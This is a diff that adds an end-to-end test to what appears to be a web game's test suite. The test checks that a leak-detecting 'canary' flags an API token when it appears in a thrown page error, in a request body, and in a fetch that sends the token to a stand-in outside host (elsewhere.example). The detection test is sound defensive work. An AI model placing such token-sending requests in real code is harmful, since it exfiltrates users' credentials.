@@ -205,3 +205,25 @@ flow(
   },
   { timeoutMs: 180_000 },
 );
+
+flow('the canary notices a token in a page error, a foreign request and a body', async (app) => {
+  const player = await app.newPlayer({ name: 'Leaky Player' });
+  const traffic = watch(app);
+  await app.open();
+  await app.see('LOGIN ACCOUNT');
+  const token = player.record.api_token;
+  await app.page.evaluate(async (leaked) => {
+    // The release build silences the console, so the page error carries it here.
+    setTimeout(() => {
+      throw new Error(`token ${leaked}`);
+    });
+    await fetch(`http://elsewhere.example/collect?t=${leaked}`).catch(() => undefined);
+    await fetch('/api/v1/login', { method: 'POST', body: JSON.stringify({ leaked }) });
+  }, token);
+  await app.page.waitForTimeout(200);
+  assert.deepEqual((await tokenHits(app, traffic, [token])).sort(), [
+    'GET /collect',
+    'POST /api/v1/login',
+    'console or page error',
+  ]);
+});
